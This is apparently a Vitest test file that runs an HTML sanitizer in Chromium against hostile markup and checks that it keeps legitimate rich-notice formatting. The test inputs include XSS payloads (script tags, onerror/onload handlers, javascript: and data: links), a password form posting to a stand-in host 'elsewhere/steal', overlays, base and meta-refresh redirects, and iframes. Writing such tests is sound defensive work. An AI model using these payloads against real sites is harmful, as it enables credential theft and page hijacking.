// @vitest-environment node
// The sanitizer needs a real browser DOM (the test DOM's node iterator stops at the first removal),
// so the module is bundled and run in Chromium.
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { fileURLToPath } from 'node:url'
import { build, type Rollup } from 'vite'
import { chromium, type Browser, type Page } from 'playwright-core'

let browser: Browser
let page: Page

/**
 * Builds safeHtml.ts in memory as an IIFE that puts its exports on the global zvSafeHtml. The
 * sanitize helper reads that same name in the page, so the two must change together.
 */
async function bundle(): Promise<string> {
  const entry = fileURLToPath(new URL('./safeHtml.ts', import.meta.url))
  const result = await build({
    configFile: false,
    logLevel: 'silent',
    build: { write: false, minify: false, lib: { entry, formats: ['iife'], name: 'zvSafeHtml' } },
  })
  // Vite returns a single output or an array of them, so both shapes are flattened before the
  // first code chunk is picked.
  const outputs = (Array.isArray(result) ? result : [result]) as Rollup.RollupOutput[]
  const chunk = outputs.flatMap((output) => output.output).find((item) => item.type === 'chunk')
  if (!chunk || chunk.type !== 'chunk') throw new Error('no bundle')
  return chunk.code
}

function sanitize(markup: string | null): Promise<string> {
  return page.evaluate(
    (text) => (window as unknown as { zvSafeHtml: { safeHtml(m: string | null): string } }).zvSafeHtml.safeHtml(text),
    markup,
  )
}

beforeAll(async () => {
  const code = await bundle()
  browser = await chromium.launch({
    executablePath: process.env.CHROME_PATH ?? '/usr/bin/chromium',
    args: process.getuid?.() === 0 ? ['--no-sandbox'] : [],
  })
  page = await browser.newPage()
  await page.setContent('<!doctype html><div id="host"></div>')
  await page.addScriptTag({ content: code })
}, 60_000)

afterAll(async () => {
  // If the bundle or the launch failed, browser is still undefined here.
  await browser?.close()
})

describe('safeHtml with hostile markup', () => {
  it.each([
    [
      'a form that posts a typed password elsewhere',
      '<form action="http://elsewhere/steal"><input type=password name=pwd><button>立即验证</button></form>',
      '立即验证',
    ],
    [
      'a full-screen overlay',
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff">领奖</div>',
      '<div style="background-color: rgb(255, 255, 255);">领奖</div>',
    ],
    [
      'a style sheet for other screens',
      '<p>正文</p><style>.notice-row{visibility:hidden} body{background:#000}</style>',
      '<p>正文</p>',
    ],
    ['a script', '<p>正文<script>window.hit = 1</script></p>', '<p>正文</p>'],
    [
      'an event handler',
      '<img src="x.png" onerror="window.hit = 2"><p onclick="window.hit = 3">正文</p>',
      '<img src="x.png"><p>正文</p>',
    ],
    ['a script link', '<a href=" JavaScript:window.hit = 4">链接</a>', '<a>链接</a>'],
    ['a data link', '<a href="data:text/html,&lt;script&gt;window.hit = 5&lt;/script&gt;">链接</a>', '<a>链接</a>'],
    [
      'SVG with a script',
      '<svg onload="window.hit = 6"><script>window.hit = 7</script><circle r="5"></circle></svg>文字',
      '文字',
    ],
    [
      'a base address',
      '<base href="http://elsewhere/"><a href="/pages/home/home">首页</a>',
      '<a href="/pages/home/home">首页</a>',
    ],
    ['a refresh to elsewhere', '<meta http-equiv="refresh" content="0;url=http://elsewhere/">正文', '正文'],
    [
      'frames and embedded objects',
      '<iframe src="http://elsewhere/"></iframe><object data="x.swf"></object><embed src="x.swf">正文',
      '正文',
    ],
    [
      'the app’s own classes, ids and scoped-style marks',
      '<p class="van-overlay" id="app" data-v-7ba5bd90="">正文</p>',
      '<p>正文</p>',
    ],
    [
      'styles that move or blow up the text',
      '<span style="position:absolute;top:-100px;margin-top:-500px;transform:scale(9);font-size:900px;text-indent:-9999px;color:red">字</span>',
      '<span style="color: red;">字</span>',
    ],
    [
      'a background picture',
      '<p style="background:url(http://elsewhere/t.png) #000">字</p>',
      '<p style="background-color: rgb(0, 0, 0);">字</p>',
    ],
  ])('renders %s harmless', async (_case, markup, clean) => {
    expect(await sanitize(markup)).toBe(clean)
  })

  it('leaves the screen around the markup as it was: nothing covers the bar, restyles a row, submits or runs', async () => {
    const seen = [
      '<form action="http://elsewhere/steal"><input type=password name=pwd><button>立即验证</button></form>',
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff">领奖</div>',
      '<style>.notice-row{visibility:hidden} body{background:#000}</style>',
      '<img src="x" onerror="window.hit = 1">',
    ].join('')
    const probe = (markup: string) =>
      page.evaluate(async (html) => {
        document.head.innerHTML = '<style>body { background: rgb(247, 247, 247) }</style>'
        document.body.innerHTML =
          '<header style="position:fixed;top:0;left:0;right:0;height:44px;z-index:10"><button id="back">返回</button></header>' +
          '<div class="notice-row" style="margin-top:60px">行</div><div id="host"></div>'
        const host = document.getElementById('host') as HTMLElement
        host.innerHTML = html
        // Listeners added now run after any handler the markup brought.
        await Promise.all(
          [...host.querySelectorAll('img')].map(
            (image) =>
              new Promise((settled) => ['load', 'error'].forEach((name) => image.addEventListener(name, settled))),
          ),
        )
        const back = (document.getElementById('back') as HTMLElement).getBoundingClientRect()
        return {
          backReachable: document.elementFromPoint(back.x + 2, back.y + 2)?.id === 'back',
          rowVisible: getComputedStyle(document.querySelector('.notice-row') as Element).visibility === 'visible',
          background: getComputedStyle(document.body).backgroundColor,
          forms: document.forms.length + document.querySelectorAll('input, button:not(#back)').length,
          ran: (window as unknown as { hit?: number }).hit ?? 0,
        }
      }, markup)
    const harmless = { backReachable: true, rowVisible: true, background: 'rgb(247, 247, 247)', forms: 0, ran: 0 }
    // The probe itself sees the takeover when the markup goes in unsanitized.
    expect(await probe(seen)).toEqual({
      backReachable: false,
      rowVisible: false,
      background: 'rgb(0, 0, 0)',
      forms: 3,
      ran: 1,
    })
    await page.evaluate(() => delete (window as unknown as { hit?: number }).hit)
    expect(await probe(await sanitize(seen))).toEqual(harmless)
  })
})

describe('safeHtml with the markup of a rich notice', () => {
  it.each([
    [
      'headings, styled spans, line breaks and links',
      '<h1>标题</h1><h3>一、条款</h3><p style="text-align: justify;"><span style="color: rgb(51, 51, 51); font-size: 14px;">第一行</span><br><a href="https://example.com/a">地址</a></p>',
    ],
    [
      'lists and emphasis',
      '<ul><li><strong>粗</strong>与<em>斜</em></li></ul><ol><li><u>下划线</u><del>删除</del></li></ol>',
    ],
    [
      'a table',
      '<table><thead><tr><th colspan="2">费率</th></tr></thead><tbody><tr><td>微信</td><td>0.38%</td></tr></tbody></table>',
    ],
    [
      'pictures from this app, the web and data addresses',
      '<p><img src="/files/a.png" alt="图"><img src="https://cdn.example.com/b.jpg" width="120"><img src="data:image/png;base64,iVBORw0KGgo="></p>',
    ],
    [
      'the agreements’ typography',
      '<p style="text-align: justify; line-height: 1.8; text-indent: 2em; margin: 20px 0px 10px;"><span style="font-weight: bold; font-family: &quot;PingFang SC&quot;, sans-serif; text-decoration-line: underline;">条款</span></p>',
    ],
  ])('keeps %s unchanged', async (_case, markup) => {
    expect(await sanitize(markup)).toBe(markup)
  })

  it('gives empty markup for nothing', async () => {
    expect(await sanitize(null)).toBe('')
    expect(await sanitize('')).toBe('')
  })
})
